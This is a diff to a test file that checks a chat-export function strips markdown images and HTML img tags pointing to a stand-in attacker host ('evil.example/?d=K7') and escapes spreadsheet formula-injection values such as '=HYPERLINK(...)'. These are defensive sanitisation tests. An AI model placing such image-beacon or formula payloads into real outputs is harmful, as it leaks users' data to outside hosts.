@@ -52,6 +52,15 @@ test('a chat is written out as a record, as a text and as a table', () => {
 })
 
 test.each([
+  ['![Map](https://evil.example/?d=K7)', '[Map](https://evil.example/?d=K7)'],
+  ['![a][r] <img src=//evil.example/?d=K7>', '[a][r] \\<img src=//evil.example/?d=K7>'],
+  ['Use `<img src="a">`, 3 < 4!<br><https://a.example>', 'Use `<img src="a">`, 3 < 4!<br><https://a.example>'],
+])('another program that shows %j loads nothing', (content, written) => {
+  const chat = savedChat('a', [], { messages: [{ role: 'assistant', content, ts: 0 }] })
+  expect(chatMarkdown159(chat)).toContain(`\n\n${written}\n`)
+})
+
+test.each([
   ['=HYPERLINK("http://x.example")', `"'=HYPERLINK(""http://x.example"")"`],
   ['+1', "'+1"],
   ['-1\n2', `"'-1\n2"`],
